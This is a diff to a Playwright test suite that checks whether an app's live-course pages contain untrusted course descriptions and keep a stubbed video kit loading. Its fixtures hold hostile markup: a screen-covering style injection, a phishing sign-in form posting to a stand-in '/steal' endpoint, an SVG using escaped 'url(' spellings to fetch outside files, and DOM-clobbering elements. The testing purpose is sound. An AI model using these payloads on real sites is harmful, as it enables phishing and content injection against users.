@@ -19,15 +19,24 @@ const SECRET = '0123456789abcdef0123456789abcdef';
 /**
  * A stand-in for the live-video kit, served at the kit's address: it answers
  * as the kit does and writes down every call, with the container described.
+ * It hands itself over through the kit file's own wrapper, which writes into
+ * `module.exports` or `exports` when the page has globals of those names.
  */
-const KIT_STAND_IN = `(function () {
+const KIT_STAND_IN = `!function (e, t) {
+  if ('object' == typeof exports && 'object' == typeof module) module.exports = t();
+  else if ('function' == typeof define && define.amd) define([], t);
+  else {
+    var i = t();
+    for (var A in i) ('object' == typeof exports ? exports : e)[A] = i[A];
+  }
+}('undefined' != typeof self ? self : this, function () {
   var calls = (window.__liveKitCalls = []);
   function describe(el) {
     return el && el.nodeType === 1
       ? { tag: el.tagName, id: el.id, inPage: document.contains(el), inRoom: !!el.closest('app-live-stream') }
       : el;
   }
-  window.ZegoUIKitPrebuilt = {
+  var ZegoUIKitPrebuilt = {
     LiveStreaming: 'LiveStreaming',
     Host: 'Host',
     Audience: 'Audience',
@@ -48,7 +57,8 @@ const KIT_STAND_IN = `(function () {
       };
     },
   };
-})();`;
+  return { ZegoUIKitPrebuilt: ZegoUIKitPrebuilt };
+});`;
 
 type KitCall = [string, ...unknown[]];
 
@@ -125,8 +135,16 @@ const PIXEL = Buffer.from(
 
 /** Markup that, shown as it is, restyles the app, phishes, covers the screen or navigates the app away. */
 const RESTYLE = '<style>ion-toolbar{--background:#ff0000}body::after{content:"Banner";position:fixed;inset:0}</style>';
+/** SVG whose presentation attributes fetch outside files, in the spellings that CSS reads as `url(`. */
+const FETCHING_SVG =
+  '<svg class="outside-svg" width="40" height="40"><rect width="40" height="40" ' +
+  'fill="url(https://pictures.example.test/fill.svg#p)" mask="URL(https://pictures.example.test/mask.svg#m)" ' +
+  'clip-path="\\75 rl(https://pictures.example.test/clip.svg#c)" ' +
+  'filter="url(https://pictures.example.test/filter.svg#f)" stroke="url(https://pictures.example.test/stroke.svg#s)"></rect>' +
+  '<path d="M0 0L40 40" stroke="black" marker-start="u\\rl(https://pictures.example.test/start.svg#k)" ' +
+  'marker-mid="url(https://pictures.example.test/mid.svg#k)" marker-end="url(https://pictures.example.test/end.svg#k)"></path></svg>';
 const CRAFTED = {
-  short_description: `<p>Before the class</p>${RESTYLE}<p><a class="outside-link" href="https://outside.example.test/card">Read more</a></p>`,
+  short_description: `<p>Before the class</p>${RESTYLE}${FETCHING_SVG}<p><a class="outside-link" href="https://outside.example.test/card">Read more</a></p>`,
   description:
     `<p>Before the class</p>${RESTYLE}` +
     '<form action="https://collect.example.test/steal" method="post"><p>Sign in again</p>' +
@@ -350,6 +368,7 @@ describe('live courses', () => {
       await liveCourses(page, 'teacher');
       const card = courseCard(page, 'Physics live');
       await card.locator('.course-short-description .outside-link').waitFor();
+      await card.locator('.course-short-description .outside-svg rect').waitFor();
       const contained = { left: [], toolbarRed: false, banner: 'none', headerFree: true, coverInside: true };
       assert.deepEqual(await boxReport(page, 'app-course-dashboard .course-short-description'), contained);
 
@@ -391,7 +410,8 @@ describe('live courses', () => {
       await follow(tapped[1]);
 
       assert.deepEqual(opened, ['https://outside.example.test/card', 'https://outside.example.test/schedule']);
-      // Nothing was posted; the pictures and the opened pages were asked for without the app's address.
+      // Nothing was posted, the SVG fetched nothing; the pictures and the opened pages were asked for without the
+      // app's address.
       assert.deepEqual(
         outside.map((r) => [r.method, new URL(r.url).pathname, r.referer]),
         [
@@ -401,6 +421,39 @@ describe('live courses', () => {
           ['GET', '/schedule', undefined],
         ],
       );
+      assert.deepEqual(errors, []);
+    });
+  });
+
+  it('a course whose description names page globals leaves the room as it is: the kit loads and the room is drawn', async () => {
+    await withPage(async (page, errors) => {
+      const kit = await standInKit(page);
+      // `exports` and `module` as globals of the page would take the kit's file for a module and keep it from the page.
+      await page.route(
+        (url) => url.pathname === '/api/livestream/getCourses',
+        async (route) => {
+          const res = await route.fetch();
+          const reply = (await res.json()) as { result: { data: { course_list: Record<string, unknown>[] } } };
+          const course = reply.result.data.course_list.find((c) => c['name'] === 'Physics live')!;
+          course['short_description'] = '<p>Named</p><img id="exports" alt="e"><img name="module" alt="m">';
+          await route.fulfill({ response: res, json: reply });
+        },
+      );
+      await liveCourses(page, 'teacher');
+      await courseCard(page, 'Physics live').locator('img[alt="m"]').waitFor({ state: 'attached' });
+      assert.deepEqual(await page.evaluate(() => ['exports', 'module'].map((name) => typeof (window as never)[name])), [
+        'undefined',
+        'undefined',
+      ]);
+      await openSchedule(page, 'Physics live', 0);
+      await page.locator('app-schedule-details .start-button').click();
+      await waitForPath(page, '/live-stream');
+      await page.locator('app-live-stream #root', { hasText: 'Stand-in room' }).waitFor();
+      assert.deepEqual(
+        (await kitCalls(page)).map(([call]) => call),
+        ['token', 'create', 'join'],
+      );
+      assert.equal(kit.fetched(), 1);
       assert.deepEqual(errors, []);
     });
   });
